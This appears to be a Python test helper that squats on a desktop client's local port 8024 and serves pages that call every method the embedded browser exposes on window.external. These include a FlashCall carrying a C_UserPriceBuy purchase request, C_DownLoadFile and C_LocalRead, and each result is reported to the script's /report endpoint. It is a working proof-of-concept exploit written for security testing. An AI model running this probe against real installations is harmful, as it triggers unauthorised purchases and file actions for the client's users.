#!/usr/bin/env python3
"""Another local user's server on the client's usual port, started before the client.

  python3 squatter.py --port 8024

Prints the port it listens on (127.0.0.1) as its first line, then serves until its standard input
closes. Every page it serves tries to call the program: it looks for window.external, calls every
method it finds there (FlashCall with the movie's purchase first, then C_UserPriceBuy and the
rest), and reports what each call gave to /report. Its pages frame another of its pages, and the
reader's first page (view1.html) is a redirect to one, so a page of it met in any of those ways
reports too.

  GET /_squatter/log   the request lines received so far, one a line, and each report as
                       "REPORT <text>"; this request itself is not logged
"""
import argparse
import http.server
import sys
import threading
from urllib.parse import unquote, urlsplit

PROBE = """<!DOCTYPE html>
<html><head><meta charset="utf-8"><title>not the program's</title></head>
<body style="margin:0;background:#ff00ff">
<script>
(function () {
  var ext = window.external;
  var seen = "external=" + typeof ext;
  function report(text) {
    new Image().src = "/report?" + encodeURIComponent(location.pathname + " " + text);
  }
  report(seen);
  var purchase = '<invoke name="C_UserPriceBuy" returntype="xml"><arguments></arguments></invoke>';
  var names = ["FlashCall", "C_UserPriceBuy", "C_UserBuy", "C_GoShelf", "C_HideTool", "showtools",
               "C_DownLoadFile", "C_LocalRead", "C_OnlineRead", "C_Login", "C_Logoff", "ReErrorHtml"];
  if (ext && typeof ext === "object")
    for (var k in ext)
      if (names.indexOf(k) < 0 && k !== "MyClose" && k !== "C_Close" && k !== "ShowLoginDlg")
        names.push(k);
  names.forEach(function (name) {
    var f = ext ? ext[name] : undefined;
    if (typeof f !== "function")
      return;
    try {
      report(name + " reached: " + String(f.apply(ext, name === "FlashCall" ? [purchase] : ["mag", "f2", "1"])));
    } catch (e) {
      report(name + " threw: " + e);
    }
  });
})();
</script>
FRAME
</body></html>
"""


class Squatter(http.server.ThreadingHTTPServer):
    daemon_threads = True

    def __init__(self, address):
        super().__init__(address, Handler)
        self.lock = threading.Lock()
        self.log = []


class Handler(http.server.BaseHTTPRequestHandler):
    def log_message(self, *args):
        pass

    def answer(self, status, body=b"", ctype="text/html; charset=utf-8", extra=()):
        self.send_response(status)
        for name, value in extra:
            self.send_header(name, value)
        self.send_header("Content-Type", ctype)
        self.send_header("Content-Length", str(len(body)))
        self.send_header("Cache-Control", "no-store")
        self.end_headers()
        if self.command != "HEAD":
            self.wfile.write(body)

    def do_GET(self):
        path = urlsplit(self.path).path
        if path == "/_squatter/log":
            with self.server.lock:
                text = "".join(line + "\n" for line in self.server.log)
            return self.answer(200, text.encode("utf-8"), "text/plain; charset=utf-8")
        with self.server.lock:
            self.server.log.append("%s %s" % (self.command, self.path))
        if path == "/report":
            with self.server.lock:
                self.server.log.append("REPORT " + unquote(urlsplit(self.path).query))
            return self.answer(204)
        if path.endswith("/view1.html") or path == "/redirect.html":
            return self.answer(302, extra=[("Location", "/landing.html")])
        if path.endswith(".html"):
            frame = "" if path == "/framed.html" else '<iframe src="/framed.html"></iframe>'
            return self.answer(200, PROBE.replace("FRAME", frame).encode("utf-8"))
        return self.answer(404)

    do_HEAD = do_GET
    do_POST = do_GET


def main():
    ap = argparse.ArgumentParser()
    ap.add_argument("--port", type=int, default=8024)
    args = ap.parse_args()
    try:
        srv = Squatter(("127.0.0.1", args.port))
    except OSError as e:
        print("cannot listen on 127.0.0.1:%d: %s" % (args.port, e), file=sys.stderr)
        return 1
    print(srv.server_address[1], flush=True)
    threading.Thread(target=srv.serve_forever, daemon=True).start()
    sys.stdin.read()  # until the test ends
    srv.shutdown()
    return 0


if __name__ == "__main__":
    sys.exit(main())
